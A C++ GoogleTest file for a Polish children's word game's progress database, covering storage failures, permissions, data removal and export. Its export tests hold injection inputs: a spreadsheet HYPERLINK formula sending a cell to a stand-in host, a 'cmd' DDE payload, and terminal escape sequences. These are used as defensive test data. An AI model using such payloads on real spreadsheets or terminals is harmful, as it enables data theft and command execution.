    writer.append(wordMet(QStringLiteral("w0"), childId, QStringLiteral("kot"), 0));
    writer.waitUntilWritten();
    run("SELECT pg_terminate_backend(pid) FROM pg_stat_activity WHERE application_name = 'brelonka'");
    for (int i = 1; i <= 3; ++i)
        writer.append(wordMet(QStringLiteral("w%1").arg(i), childId, QStringLiteral("kot"), i));
    writer.waitUntilWritten();
    EXPECT_EQ(writer.written(), 4);
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM word_met")), 4);
    QStringList told = telling.toldSoFar();
    // Told to wait, then that it writes again, each once.
    ASSERT_EQ(told.size(), 2) << told.join(QLatin1Char('|')).toStdString();
    EXPECT_TRUE(told.front().endsWith(QStringLiteral("postępy zostaną zapisane, gdy tylko będzie to możliwe.")))
        << told.front().toStdString();
    EXPECT_EQ(told.back(), QStringLiteral("znów zapisuje"));
    // A second outage is a new one: told again.
    run("SELECT pg_terminate_backend(pid) FROM pg_stat_activity WHERE application_name = 'brelonka'");
    writer.append(wordMet(QStringLiteral("w4"), childId, QStringLiteral("kot"), 4));
    writer.waitUntilWritten();
    told = telling.toldSoFar();
    EXPECT_EQ(told.size(), 4) << told.join(QLatin1Char('|')).toStdString();
    EXPECT_EQ(scalar(place, QStringLiteral("SELECT COUNT(*) FROM word_met")), 5);
}

// A refusal the game has no words of its own for (here a server that takes
// no writes) is told in Polish, the server's own words only in brackets.
TEST_P(RecordDatabaseTest, AServersRefusalInItsOwnWordsIsToldInPolishWithThemInBrackets)
{
    if (GetParam() != RecordPlace::Kind::Server)
        GTEST_SKIP() << "the server's own words";
    const QString childId = olaIn(place);
    run("ALTER ROLE CURRENT_USER SET default_transaction_read_only = on");
    // Undone whatever the outcome: the role outlives the test's tables, and
    // every later test on the server would find it taking no writes. The
    // undoing session is read-only itself until it says otherwise.
    struct Reset {
        const RecordPlace &at;
        ~Reset()
        {
            QSqlDatabase db = rawConnection(at);
            {
                QSqlQuery query(db);
                EXPECT_TRUE(query.exec(QStringLiteral("SET default_transaction_read_only = off")));
                EXPECT_TRUE(query.exec(QStringLiteral("ALTER ROLE CURRENT_USER RESET ALL")))
                    << query.lastError().text().toStdString();
            }
            closeRaw(db);
        }
    } reset{place};
    TellingWriter telling(place, std::chrono::milliseconds(50));
    telling.writer.append(wordMet(QStringLiteral("w0"), childId, QStringLiteral("kot"), 0));
    telling.writer.waitUntilWritten();
    const QStringList told = telling.toldSoFar();
    ASSERT_EQ(told.size(), 1);
    QString outside = told.front();
    for (qsizetype before = -1; before != outside.size();) {
        before = outside.size();
        outside.remove(QRegularExpression(QStringLiteral("\\([^()]*\\)")));
    }
    EXPECT_TRUE(told.front().contains(QStringLiteral("read-only"))) << told.front().toStdString();
    EXPECT_FALSE(outside.contains(QStringLiteral("read-only"))) << told.front().toStdString();
    EXPECT_TRUE(outside.contains(QStringLiteral("serwer szkoły"))) << told.front().toStdString();
}

INSTANTIATE_TEST_SUITE_P(OnEachDatabase, RecordDatabaseTest,
                         ::testing::Values(RecordPlace::Kind::File, RecordPlace::Kind::Server),
                         [](const auto &param) {
                             return param.param == RecordPlace::Kind::File ? std::string("SQLite")
                                                                          : std::string("PostgreSQL");
                         });

// What only a file on this machine can meet.
class RecordFile : public ::testing::Test {
protected:
    void SetUp() override
    {
        place.file = folder.file(QStringLiteral("dziennik.sqlite"));
        place.shown = place.file;
    }

    TempFolder folder;
    RecordPlace place;
};

TEST_F(RecordFile, AMissingFileReadIsAnEmptyRecordAndStaysMissing)
{
    place.file = folder.file(QStringLiteral("brelonka/dziennik.sqlite"));
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Read));
    EXPECT_EQ(record.children()->size(), 0);
    EXPECT_EQ(record.progress()->size(), 0);
    EXPECT_TRUE(filesUnder(folder.path()).empty());
}

// Opened to write, or only to read: a failure with its cause, never an
// empty record, and the file left as it was.
TEST_F(RecordFile, ACorruptFileIsToldAndLeftAsItWas)
{
    const QByteArray garbage(8192, 'x');
    folder.addFile(QStringLiteral("dziennik.sqlite"), garbage);
    for (const auto &[access, what] : {std::pair{RecordDatabase::Access::Write, "otworzyć"},
                                       std::pair{RecordDatabase::Access::Read, "odczytać"}}) {
        RecordDatabase record;
        EXPECT_FALSE(record.open(place, access));
        EXPECT_EQ(record.error(), QStringLiteral("Nie można %1 dziennika postępów (%2): plik jest uszkodzony albo nie "
                                                 "jest dziennikiem Brelonki; przenieś go albo usuń, a dziennik "
                                                 "zostanie założony od nowa.")
                                      .arg(QString::fromUtf8(what), place.file));
        // Read all the same, it has no rows to give: a failure, not an empty record.
        EXPECT_FALSE(record.progress());
        EXPECT_FALSE(record.children());
    }
    EXPECT_EQ(filesUnder(folder.path()).at(QStringLiteral("dziennik.sqlite")), garbage);
}

TEST_F(RecordFile, AFileLockedByAnotherProgramPastTheWaitIsToldAsBusy)
{
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Write));
    const QString child = record.addChild(QStringLiteral("Ola"))->id;
    QSqlDatabase other = rawConnection(place);
    {
        QSqlQuery lock(other);
        ASSERT_TRUE(lock.exec(QStringLiteral("BEGIN EXCLUSIVE")));
        EXPECT_FALSE(record.append(wordMet(QStringLiteral("w"), child, QStringLiteral("kot"), 1)));
        EXPECT_TRUE(record.error().endsWith(QStringLiteral("dziennik jest zajęty przez inny program.")))
            << record.error().toStdString();
        lock.exec(QStringLiteral("ROLLBACK"));
    }
    closeRaw(other);
    EXPECT_TRUE(record.append(wordMet(QStringLiteral("w"), child, QStringLiteral("kot"), 1)));
}

TEST_F(RecordFile, ARemovedChildsNameAndWordsAreNowhereInTheFilesLeft)
{
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Write));
    const QString zosia = record.addChild(QStringLiteral("Zosiunia"))->id;
    ASSERT_TRUE(record.addChild(QStringLiteral("Ola")));
    Fact met = wordMet(QStringLiteral("w"), zosia, QStringLiteral("hipopotam"), 1);
    met.folder = QStringLiteral("/home/zosiunia/gra");
    ASSERT_TRUE(record.append(met));
    ASSERT_TRUE(record.removeChild(zosia));
    for (const auto &[name, bytes] : filesUnder(folder.path())) {
        EXPECT_FALSE(bytes.contains("Zosiunia")) << name.toStdString();
        EXPECT_FALSE(bytes.contains("zosiunia")) << name.toStdString();
        EXPECT_FALSE(bytes.contains("hipopotam")) << name.toStdString();
    }
}

TEST_F(RecordFile, AWriterWaitsOutAnotherProgramsLongLockAndLosesNothing)
{
    const QString childId = olaIn(place);
    TellingWriter telling(place, std::chrono::milliseconds(50));
    RecordWriter &writer = telling.writer;
    writer.append(wordMet(QStringLiteral("w0"), childId, QStringLiteral("kot"), 0));
    writer.waitUntilWritten();
    QSqlDatabase other = rawConnection(place);
    {
        QSqlQuery lock(other);
        ASSERT_TRUE(lock.exec(QStringLiteral("BEGIN EXCLUSIVE")));
        // Longer than the writer's own wait for a lock.
        for (int i = 1; i <= 3; ++i)
            writer.append(wordMet(QStringLiteral("w%1").arg(i), childId, QStringLiteral("kot"), i));
        QThread::msleep(5600);
        lock.exec(QStringLiteral("COMMIT"));
    }
    closeRaw(other);
    writer.waitUntilWritten();
    EXPECT_EQ(writer.written(), 4);
    const QStringList told = telling.toldSoFar();
    ASSERT_EQ(told.size(), 2);
    EXPECT_TRUE(told.front().contains(QStringLiteral("dziennik jest zajęty przez inny program"))) << told.front().toStdString();
    EXPECT_TRUE(told.front().endsWith(QStringLiteral("postępy zostaną zapisane, gdy tylko będzie to możliwe.")));
    EXPECT_EQ(told.back(), QStringLiteral("znów zapisuje"));
}

TEST_F(RecordFile, ReadingWritesNothingAndADamagedFileIsCaughtBeforeAnyWrite)
{
    {
        RecordDatabase record;
        ASSERT_TRUE(record.open(place, RecordDatabase::Access::Write));
        const QString child = record.addChild(QStringLiteral("Ola"))->id;
        for (int i = 0; i < 400; ++i)
            ASSERT_TRUE(record.append(wordMet(QStringLiteral("w%1").arg(i), child, QStringLiteral("hipopotam"), i)));
    }
    const QByteArray before = filesUnder(folder.path()).at(QStringLiteral("dziennik.sqlite"));
    {
        // SQLite's log and its index may be made beside the file; the file is not touched.
        RecordDatabase reader;
        ASSERT_TRUE(reader.open(place, RecordDatabase::Access::Read));
        EXPECT_EQ(reader.progress()->size(), 400);
        EXPECT_FALSE(reader.addChild(QStringLiteral("Ala")));
    }
    EXPECT_EQ(filesUnder(folder.path()).at(QStringLiteral("dziennik.sqlite")), before);
    // A page of the words' rows overwritten: a page a new wrong order never
    // reads, since the words' ids are looked up in their own index.
    {
        QFile file(place.file);
        ASSERT_TRUE(file.open(QIODevice::ReadWrite));
        const QByteArray bytes = file.readAll();
        const qsizetype row = bytes.indexOf("zwierz", bytes.size() / 2);
        ASSERT_GT(row, 4096);
        file.seek(row / 4096 * 4096);
        file.write(QByteArray(4096, '\x5a'));
    }
    TellingWriter telling(place);
    RecordWriter &writer = telling.writer;
    writer.append(factOf(Fact::Kind::WrongOrder, QStringLiteral("w0"), 1, 1));
    writer.waitUntilWritten();
    writer.finish();
    EXPECT_EQ(writer.written(), 0);
    const QStringList told = telling.toldSoFar();
    ASSERT_EQ(told.size(), 1);
    EXPECT_TRUE(told.front().contains(QStringLiteral("plik jest uszkodzony"))) << told.front().toStdString();
}

#ifndef Q_OS_WIN
// What a game killed between making the file and restricting it leaves: the
// next opening of the program's own record, to read or to write, makes it
// the owner's alone before a name is written into it.
TEST_F(RecordFile, AFileAndFolderLeftOpenToOthersAreTheOwnersAloneOnceOpened)
{
    qputenv("XDG_DATA_HOME", QFile::encodeName(folder.path()));
    QString error;
    ASSERT_TRUE(recordPlaceOf(QString(), &place, &error));
    ASSERT_EQ(place.file, folder.file(QStringLiteral("brelonka/dziennik.sqlite")));
    folder.addFile(QStringLiteral("brelonka/dziennik.sqlite"), QByteArray());
    const QString own = folder.file(QStringLiteral("brelonka"));
    const QFile::Permissions others = QFile::ReadGroup | QFile::WriteGroup | QFile::ExeGroup | QFile::ReadOther
        | QFile::WriteOther | QFile::ExeOther;
    // Opened to read, as "progress" does, and to write, as the game does.
    for (const auto access : {RecordDatabase::Access::Read, RecordDatabase::Access::Write}) {
        const QFile::Permissions open = QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::ReadOther;
        ASSERT_TRUE(QFile::setPermissions(place.file, open));
        ASSERT_TRUE(QFile::setPermissions(own, open | QFile::ExeOwner | QFile::ExeGroup | QFile::ExeOther));
        RecordDatabase record;
        ASSERT_TRUE(record.open(place, access)) << record.error().toStdString();
        QStringList files{own, place.file};
        if (access == RecordDatabase::Access::Write) {
            ASSERT_TRUE(record.addChild(QStringLiteral("Ola")));
            files << place.file + QStringLiteral("-wal") << place.file + QStringLiteral("-shm");
        }
        for (const QString &path : files) {
            ASSERT_TRUE(QFileInfo::exists(path)) << path.toStdString();
            EXPECT_EQ(QFile::permissions(path) & others, QFile::Permissions()) << path.toStdString();
        }
    }
    qunsetenv("XDG_DATA_HOME");
}

// A link where the record should be is no record: nothing is read or written
// through it, and the message names it.
TEST_F(RecordFile, ALinkWhereTheRecordShouldBeIsRefusedAndWhatItPointsAtIsLeftAsItWas)
{
    folder.addFile(QStringLiteral("pusty"), QByteArray());
    {
        // Another program's SQLite file, not in WAL mode.
        QSqlDatabase other = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("other-program"));
        other.setDatabaseName(folder.file(QStringLiteral("inny.sqlite")));
        ASSERT_TRUE(other.open());
        QSqlQuery(other).exec(QStringLiteral("CREATE TABLE notes (text TEXT)"));
        other.close();
    }
    QSqlDatabase::removeDatabase(QStringLiteral("other-program"));
    const auto before = filesUnder(folder.path());
    for (const char *target : {"pusty", "inny.sqlite", "nie-ma-go.sqlite"}) {
        SCOPED_TRACE(target);
        QFile::remove(place.file);
        ASSERT_TRUE(QFile::link(folder.file(QString::fromLatin1(target)), place.file));
        for (const auto access : {RecordDatabase::Access::Write, RecordDatabase::Access::Read}) {
            RecordDatabase record;
            EXPECT_FALSE(record.open(place, access));
            EXPECT_EQ(record.error(), QStringLiteral("Nie można otworzyć dziennika postępów (%1): w miejscu dziennika "
                                                     "jest dowiązanie symboliczne, a przez dowiązanie dziennik nie "
                                                     "jest ani czytany, ani zapisywany; usuń je albo przenieś.")
                                          .arg(place.file));
            EXPECT_FALSE(record.children());
        }
        auto after = filesUnder(folder.path());
        after.erase(QStringLiteral("dziennik.sqlite"));
        EXPECT_EQ(after, before);
    }
    EXPECT_EQ(QFile::permissions(folder.file(QStringLiteral("pusty"))) & QFile::ReadOther, QFile::ReadOther);
}
#endif

// A record copied where the reading user may not write (a teacher's copy)
// is read as it is; one that user may not read is a failure with its cause.
// Root may write anywhere: ctest runs this as another user too
// (record_copy_read_only).
TEST_F(RecordFile, ARecordCopiedWhereTheReaderMayNotWriteIsReadAsItIs)
{
    {
        RecordDatabase record;
        ASSERT_TRUE(record.open(place, RecordDatabase::Access::Write));
        const QString child = record.addChild(QStringLiteral("Ola"))->id;
        ASSERT_TRUE(record.append(wordMet(QStringLiteral("w"), child, QStringLiteral("kot"), 0)));
    }
    // The file alone, as a teacher copies it.
    folder.makeFolder(QStringLiteral("kopia"));
    ASSERT_TRUE(QFile::copy(place.file, folder.file(QStringLiteral("kopia/dziennik.sqlite"))));
    place.file = folder.file(QStringLiteral("kopia/dziennik.sqlite"));
    place.shown = place.file;
    const QString copy = folder.file(QStringLiteral("kopia"));
    ASSERT_TRUE(QFile::setPermissions(copy, QFile::ReadOwner | QFile::ExeOwner));
    if (QFile(copy + QStringLiteral("/próba")).open(QIODevice::WriteOnly))
        GTEST_SKIP() << "this user may write anywhere: the ctest entry record_copy_read_only runs it as another";
    {
        RecordDatabase reader;
        ASSERT_TRUE(reader.open(place, RecordDatabase::Access::Read)) << reader.error().toStdString();
        EXPECT_EQ(reader.children()->size(), 1);
        EXPECT_EQ(reader.progress(QStringLiteral("Ola"))->size(), 1);
    }
    // Copied with its log, which holds the latest facts: not read without them.
    const QFile::Permissions open = QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner;
    ASSERT_TRUE(QFile::setPermissions(copy, open));
    folder.addFile(QStringLiteral("kopia/dziennik.sqlite-wal"), QByteArray());
    ASSERT_TRUE(QFile::setPermissions(copy, QFile::ReadOwner | QFile::ExeOwner));
    {
        RecordDatabase withLog;
        EXPECT_FALSE(withLog.open(place, RecordDatabase::Access::Read));
        EXPECT_EQ(withLog.error(), QStringLiteral("Nie można odczytać dziennika postępów (%1): obok niego leży jego plik "
                                                  "zmian (dziennik.sqlite-wal), a w tym katalogu nie można pisać; "
                                                  "skopiuj oba pliki tam, gdzie można pisać.")
                                       .arg(place.file));
    }
    ASSERT_TRUE(QFile::setPermissions(copy, open));
    QFile::remove(place.file + QStringLiteral("-wal"));
    ASSERT_TRUE(QFile::setPermissions(copy, QFile::ReadOwner | QFile::ExeOwner));
    // A file this user may not read, and one behind a folder it may not enter.
    ASSERT_TRUE(QFile::setPermissions(place.file, QFile::WriteOwner));
    {
        RecordDatabase unreadable;
        EXPECT_FALSE(unreadable.open(place, RecordDatabase::Access::Read));
        EXPECT_EQ(unreadable.error(),
                  QStringLiteral("Nie można otworzyć dziennika postępów (%1): nie można otworzyć pliku.").arg(place.file));
        EXPECT_FALSE(unreadable.children());
    }
    ASSERT_TRUE(QFile::setPermissions(copy, QFile::ReadOwner | QFile::WriteOwner));
    {
        RecordDatabase shut;
        EXPECT_FALSE(shut.open(place, RecordDatabase::Access::Read));
        EXPECT_EQ(shut.error(), QStringLiteral("Nie można odczytać dziennika postępów (%1): do jego katalogu nie ma "
                                               "dostępu (brak prawa wejścia).")
                                    .arg(place.file));
        EXPECT_FALSE(shut.progress());
    }
    QFile::setPermissions(copy, open);
}


#ifdef Q_OS_LINUX
// What only a disk of the test's own can show: one that fills. ctest runs
// these in a mount namespace of their own (record_own_mounts), where the
// test may mount a small disk whoever runs it; elsewhere they are skipped.
class RecordOnItsOwnMounts : public ::testing::Test {
protected:
    void SetUp() override
    {
        if (qEnvironmentVariable("BRELONKA_TEST_OWN_MOUNTS") != QLatin1String("1"))
            GTEST_SKIP() << "needs a mount namespace of its own: the ctest entry record_own_mounts";
        disk = folder.file(QStringLiteral("dysk"));
        QDir().mkpath(disk);
    }
    void TearDown() override
    {
        if (!mounted.isEmpty())
            ::umount2(QFile::encodeName(mounted).constData(), MNT_DETACH);
    }
    // A disk of two megabytes, as a nearly full one is.
    void mountSmallDisk()
    {
        ASSERT_EQ(::mount("tmpfs", QFile::encodeName(disk).constData(), "tmpfs", 0, "size=2m"), 0) << std::strerror(errno);
        mounted = disk;
    }
    // Writes a file until the disk has no room left; the file is the room.
    QString fillTheDisk()
    {
        const QString filler = disk + QStringLiteral("/zapchaj");
        const int fd = ::open(QFile::encodeName(filler).constData(), O_WRONLY | O_CREAT, 0600);
        EXPECT_GE(fd, 0);
        const QByteArray block(4096, 'x');
        while (::write(fd, block.constData(), static_cast<size_t>(block.size())) > 0) {
        }
        ::close(fd);
        return filler;
    }

    // Ola's record on the small disk, the word she meets written, and a
    // writer that tries again every 50 ms.
    void startOnASmallDisk()
    {
        mountSmallDisk();
        place.file = disk + QStringLiteral("/brelonka/dziennik.sqlite");
        place.shown = place.file;
        telling = std::make_unique<TellingWriter>(place, std::chrono::milliseconds(50));
        telling->writer.append(wordMet(QStringLiteral("w"), olaIn(place), QStringLiteral("hipopotam"), 0));
        telling->writer.waitUntilWritten();
    }
    void waitUntilTold() const
    {
        for (int i = 0; i < 200 && telling->toldSoFar().isEmpty(); ++i)
            QThread::msleep(25);
    }

    TempFolder folder;
    QString disk;
    QString mounted;
    RecordPlace place;
    std::unique_ptr<TellingWriter> telling;
};

// Facts made while the disk is full wait in memory, in order, and are all
// written once it frees, without the log filling it again.
TEST_F(RecordOnItsOwnMounts, AFullDiskKeepsTheFactsInOrderAndWritesThemAllOnceItFrees)
{
    startOnASmallDisk();
    RecordWriter &writer = telling->writer;
    const QString filler = fillTheDisk();
    constexpr int kHints = 390;
    for (int step = 1; step <= kHints; ++step) {
        Fact hint = factOf(Fact::Kind::HintUsed, QStringLiteral("w"), step, step);
        hint.hint = Hint::SpokenSyllables;
        writer.append(hint);
    }
    Fact end = factOf(Fact::Kind::WordEnded, QStringLiteral("w"), kHints + 1, kHints + 1);
    end.outcome = WordOutcome::Solved;
    writer.append(end);
    waitUntilTold();
    ASSERT_EQ(telling->toldSoFar().size(), 1);
    EXPECT_TRUE(telling->toldSoFar().front().contains(QStringLiteral("brak miejsca na dysku")))
        << telling->toldSoFar().front().toStdString();
    ASSERT_TRUE(QFile::remove(filler));
    // Not waitUntilWritten: a log that refills the disk would wait for ever.
    for (int i = 0; i < 400 && writer.written() < kHints + 2; ++i)
        QThread::msleep(25);
    writer.finish();
    EXPECT_EQ(writer.written(), kHints + 2);
    EXPECT_EQ(writer.lost(), 0);
    // The full disk, then that all is written again.
    ASSERT_EQ(telling->toldSoFar().size(), 2);
    EXPECT_EQ(telling->toldSoFar().back(), QStringLiteral("znów zapisuje"));
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Read));
    const std::optional<QList<WordProgress>> rows = record.progress();
    ASSERT_TRUE(rows && rows->size() == 1);
    EXPECT_EQ(rows->front().hints, kHints);
    EXPECT_EQ(rows->front().outcome, WordOutcome::Solved);
}

// The game closes while the disk is still full: what could not be kept is
// tried once more, then told with its count.
TEST_F(RecordOnItsOwnMounts, ClosingWhileTheDiskIsStillFullTellsHowManyFactsCouldNotBeKept)
{
    startOnASmallDisk();
    RecordWriter &writer = telling->writer;
    fillTheDisk();
    for (int step = 1; step <= 22; ++step)
        writer.append(factOf(Fact::Kind::WrongOrder, QStringLiteral("w"), step, step));
    waitUntilTold();
    writer.finish();
    // Emptying the log may make room for a fact or two: the record says how many.
    RecordDatabase record;
    ASSERT_TRUE(record.open(place, RecordDatabase::Access::Read));
    const int kept = record.progress()->front().wrongOrders;
    EXPECT_LT(kept, 3);
    EXPECT_EQ(writer.lost(), 22 - kept);
    const QString count = QStringList{QStringLiteral("22 zdarzenia"), QStringLiteral("21 zdarzeń"),
                                      QStringLiteral("20 zdarzeń")}
                              .value(kept);
    const QStringList told = telling->toldSoFar();
    ASSERT_EQ(told.size(), 2);
    EXPECT_TRUE(told.back().endsWith(QStringLiteral("brak miejsca na dysku.\nPrzed zamknięciem gry nie udało się "
                                                    "zapisać w dzienniku %1 tej gry; tych postępów w nim nie będzie.")
                                         .arg(count)))
        << told.back().toStdString();
}

#endif

TEST(RecordServer, AServerThatCannotBeReachedIsToldInPolish)
{
    RecordPlace place;
    QString error;
    ASSERT_TRUE(parseServerAddress(QStringLiteral("postgresql://ola@127.0.0.1:1/brelonka"), &place, &error));
    RecordDatabase record;
    EXPECT_FALSE(record.open(place, RecordDatabase::Access::Write));
    EXPECT_TRUE(record.error().startsWith(QStringLiteral("Nie można połączyć się z serwerem szkoły "
                                                         "(postgresql://ola@127.0.0.1:1/brelonka): serwer nie "
                                                         "przyjmuje połączeń (czy działa i czy adres jest dobry?)")))
        << record.error().toStdString();
    EXPECT_EQ(record.failure(), RecordDatabase::Failure::Transient);
}

// Łucja's żółw, met at 05:00 of her time on 2 January 2027 and ended 12.9 s later.
WordProgress turtleRow()
{
    WordProgress row;
    row.child = QStringLiteral("Łucja");
    row.word = QStringLiteral("żółw");
    row.picture = QStringLiteral("żółw.jpg");
    row.metMs = 1'798'862'400'000; // 2027-01-02 04:00 UTC
    row.utcOffsetS = 3600;
    row.endMs = row.metMs + 12'900;
    row.wrongPlaces = 1;
    return row;
}

TEST(ProgressCsv, AHeaderRowThenAWordALineWithPolishLettersAndQuotesKept)
{
    WordProgress row = turtleRow();
    row.child = QStringLiteral("Łucja, \"Lusia\"");
    row.folder = QStringLiteral("/gry/źrebię");
    row.outcome = WordOutcome::Skipped;
    row.wrongOrders = 3;
    row.hints = 2;
    WordProgress open = row;
    open.child = QStringLiteral("Ola");
    open.outcome = WordOutcome::Unfinished;
    open.endMs.reset();
    // Byte for byte: the mark first, then UTF-8.
    EXPECT_EQ(progressCsv({row, open}).toStdString(),
              std::string("\xef\xbb\xbf"
                         "child,met_at,folder,word,picture,outcome,wrong_orders,wrong_places,hints,seconds,first_try,"
                         "exercise\r\n"
                         "\"\xc5\x81ucja, \"\"Lusia\"\"\",2027-01-02T05:00:00+01:00,/gry/\xc5\xbarebi\xc4\x99,"
                         "\xc5\xbc\xc3\xb3\xc5\x82w,\xc5\xbc\xc3\xb3\xc5\x82w.jpg,skipped,3,1,2,13,0,build\r\n"
                         "Ola,2027-01-02T05:00:00+01:00,/gry/\xc5\xbarebi\xc4\x99,\xc5\xbc\xc3\xb3\xc5\x82w,"
                         "\xc5\xbc\xc3\xb3\xc5\x82w.jpg,unfinished,3,1,2,,0,build\r\n"));
    // 12.9 s is 13 s here as in the view and the report.
    EXPECT_EQ(durationText(12'900), QStringLiteral("13 s"));
}

// A name or a picture a spreadsheet would take for a formula stays text: a
// leading apostrophe, in quotes; any other text is as it was.
TEST(ProgressCsv, ACellASpreadsheetWouldRunAsAFormulaStaysText)
{
    struct Case {
        const char *child;
        const char *picture;
        const char *childCell;
        const char *pictureCell;
    };
    const Case cases[]{
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"Ola\")", "=1+2.jpg",
         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Ola\"\")\"", "\"'=1+2.jpg\""},
        {"@SUM(1+1)", "@SUM(A1).jpg", "\"'@SUM(1+1)\"", "\"'@SUM(A1).jpg\""},
        {"+cmd|' /C calc'!A0", "-2+3.jpg", "\"'+cmd|' /C calc'!A0\"", "\"'-2+3.jpg\""},
        {"\tOla", "\rkot.jpg", "\"'\tOla\"", "\"'\rkot.jpg\""},
        {"Ola-Maja", "ko-za.jpg", "Ola-Maja", "ko-za.jpg"},
    };
    for (const Case &c : cases) {
        WordProgress row = turtleRow();
        row.child = QString::fromUtf8(c.child);
        row.picture = QString::fromUtf8(c.picture);
        row.word = QStringLiteral("kot");
        row.folder = QStringLiteral("/gry");
        row.outcome = WordOutcome::Solved;
        const QString csv = QString::fromUtf8(progressCsv({row}));
        const QString line = csv.section(QStringLiteral("\r\n"), 1, 1);
        EXPECT_EQ(line, QStringLiteral("%1,2027-01-02T05:00:00+01:00,/gry,kot,%2,solved,0,1,0,13,0,build")
                            .arg(QString::fromUtf8(c.childCell), QString::fromUtf8(c.pictureCell)))
            << c.child;
    }
}

TEST(ProgressText, AWordALineInPolishWithItsCountsAndTimeWhenItEnded)
{
    WordProgress row = turtleRow();
    row.outcome = WordOutcome::Solved;
    row.wrongOrders = 2;
    row.hints = 3;
    WordProgress open = row;
    open.outcome = WordOutcome::Unfinished;
    open.endMs.reset();
    EXPECT_EQ(progressText({row, open}),
              QStringLiteral("Łucja, 2027-01-02 05:00: żółw (żółw.jpg) – ułożone; złe ułożenia: 2, sylaby nie na "
                             "miejscu: 1, podpowiedzi: 3, 13 s\n"
                             "Łucja, 2027-01-02 05:00: żółw (żółw.jpg) – nieskończone; złe ułożenia: 2, sylaby nie na "
                             "miejscu: 1, podpowiedzi: 3\n"));
}

// Names from outside reach a terminal: nothing in them is obeyed, nothing
// in them is taken for the text's own places, and each word stays one line.
TEST(ProgressText, NamesThatATerminalWouldObeyOrThatLookLikePlacesAreShownAsTheyAre)
{
    WordProgress row = turtleRow();
    row.outcome = WordOutcome::Solved;
    row.child = QStringLiteral("%1%2%3");
    row.word = QStringLiteral("%1%2%3");
    row.picture = QStringLiteral("\x1b]0;przejęty\x07\x1b[31m%1%2-%3.jpg\r\nfałszywy wiersz");
    row.wrongOrders = 2;
    row.hints = 3;
    EXPECT_EQ(progressText({row}),
              QStringLiteral("%1%2%3, 2027-01-02 05:00: %1%2%3 (\\x1B]0;przejęty\\x07\\x1B[31m%1%2-%3.jpg\\x0D\\x0Afałszywy "
                             "wiersz) – ułożone; złe ułożenia: 2, sylaby nie na miejscu: 1, podpowiedzi: 3, 13 s\n"));
}

int main(int argc, char **argv)
{
    QCoreApplication app(argc, argv);
    ::testing::InitGoogleTest(&argc, argv);
    return RUN_ALL_TESTS();
}
